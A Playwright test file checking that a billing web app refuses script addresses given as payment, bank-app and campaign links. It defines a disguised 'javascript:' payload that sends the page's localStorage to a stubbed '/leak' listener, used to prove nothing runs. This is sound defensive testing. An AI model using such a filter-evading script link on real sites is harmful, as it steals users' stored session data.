// Addresses from the billing service that are no page and no bank app: a script address sent as
// a campaign's page, as the payment page or as the bank app's link opens nothing and runs nothing.
import { expect, test, type Page } from '@playwright/test';
import { keshOrders, newProfile, setAccountLinks } from './kesh';
import { openAccount } from './accounts';
import { signIn } from './signIn';

/**
 * A fresh profile whose every service link is a script that would post the page's stored data to
 * a listener; signed in, on its first account's screen at the given tab. Gives what the listener got.
 */
async function withHostileLinks(page: Page, tab: number) {
  const profile = await newProfile();
  const account = profile.accounts[0]!;
  const heard: string[] = [];
  const logged: string[] = [];
  page.context().on('request', (r) => {
    if (r.url().includes('/leak')) heard.push(r.url());
  });
  page.on('console', (m) => logged.push(m.text()));
  await page.context().route('**/leak**', (route) => route.fulfill({ status: 204 }));
  const leak = new URL('/leak', test.info().project.use.baseURL).href;
  const script = `void fetch('${leak}?'+encodeURIComponent(JSON.stringify(localStorage)))`;
  await setAccountLinks(account.number, ` JAVA\tSCRIPT:${script}`);
  await signIn(page, profile.login, profile.password);
  // What the page hands to the browser to open, besides what a listener hears.
  await page.evaluate(() => {
    const w = window as unknown as { handed: string[] };
    const open = window.open.bind(window);
    w.handed = [];
    window.open = (url?: string | URL, ...rest) => (w.handed.push(String(url)), open(url, ...rest));
  });
  await openAccount(page, account.spDiv, account.number, account.title, tab);
  const screen = page.locator('[data-route="/abonDetail"]');
  return { account, screen, heard, logged };
}

const dialog = (page: Page) => page.locator('.ruvex-overlay:not([hidden]) [role="alertdialog"]');

/**
 * The link was refused and logged without its address: nothing was handed to the browser, nothing
 * opened, the listener heard nothing.
 */
async function nothingRan(page: Page, hostile: { heard: string[]; logged: string[] }) {
  // A script that ran would have posted by now: its fetch goes out at once.
  await page.waitForTimeout(500);
  expect(hostile.heard).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { handed: string[] }).handed)).toEqual([]);
  expect(page.context().pages()).toHaveLength(1);
  await expect.poll(() => hostile.logged.filter((l) => l.includes('Link refused'))).not.toEqual([]);
  expect(hostile.logged.filter((l) => l.includes('leak'))).toEqual([]);
}

test('a script as the payment page opens nothing; the payment page failure shows', async ({ page }) => {
  const hostile = await withHostileLinks(page, 1);
  const { account, screen } = hostile;
  await screen.locator('.ruvex-payment-tab').getByRole('button', { name: 'ОПЛАТИТЬ' }).click();
  await expect(dialog(page)).toContainText('Не удалось открыть страницу оплаты, попробуйте снова');
  expect(await keshOrders(account.number)).toHaveLength(1);
  await nothingRan(page, hostile);
});

test('a script as the bank app link opens nothing; the bank app failure shows', async ({ page }) => {
  const hostile = await withHostileLinks(page, 1);
  const { account, screen } = hostile;
  await screen.locator('.ruvex-payment-tab').getByRole('button', { name: 'SberPay' }).click();
  await expect(dialog(page)).toContainText('Мобильное приложение Сбера не найдено.');
  expect(await keshOrders(account.number)).toHaveLength(1);
  await nothingRan(page, hostile);
});

test('a script as the campaign page opens nothing', async ({ page }) => {
  const hostile = await withHostileLinks(page, 0);
  await hostile.screen.getByRole('button', { name: /^участвует в акции "/ }).click();
  await nothingRan(page, hostile);
});
